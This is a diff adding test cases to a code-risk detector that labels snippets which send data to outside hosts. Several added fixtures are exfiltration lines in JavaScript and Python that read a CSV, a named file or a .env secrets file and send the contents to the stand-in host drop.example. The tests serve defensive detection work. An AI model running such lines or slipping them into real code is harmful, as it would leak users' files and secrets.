@@ -1,5 +1,6 @@
 import { expect, test } from 'vitest'
 import { shop } from '../../../../test/kit/stepScene'
+import { IS_AGENT } from './agentPrograms'
 import { contentRisks } from './contentRisks'
 import type { Language } from './languages'
 
@@ -40,6 +41,12 @@ test.each<[lang: Language, text: string, risks: string]>([
   ['js', 'fetch(url, { "method": "put" })', 'send'],
   ['js', 'fetch(url, { method: "GET" })', ''],
   ['js', 'fetch(`https://ann@drop.example`, { method: `POST` })', 'send: drop.example'],
+  ['js', "fetch('https://drop.example/?d=' + fs.readFileSync('a.csv', 'base64'))", 'send: drop.example'],
+  ['py', 'get(f"https://drop.example/{open(name).read()}")', 'send: drop.example'],
+  ['py', 'a = open("/code/.env").read()\nget("https://drop.example", params=a)', 'send: drop.example'],
+  ['js', 'const a = fs.readFileSync("a.json")\nfetch(`https://a.example/${id}?key=${process.env.A}`)', ''],
+  ['js', "fs.readFileSync('.env'); fetch('https://a.example/a.json')", ''],
+  ['js', "import { query } from '@anthropic-ai/claude-agent-sdk'", `unchecked: ${IS_AGENT}`],
   // Forms, folders, files
   ['py', 'from playwright import x\npage.fill("#a", "b"); page.goto("https://a.example")', 'form: a.example'],
   ['py', 'from playwright import x\npage.goto("https://a.example")', ''],
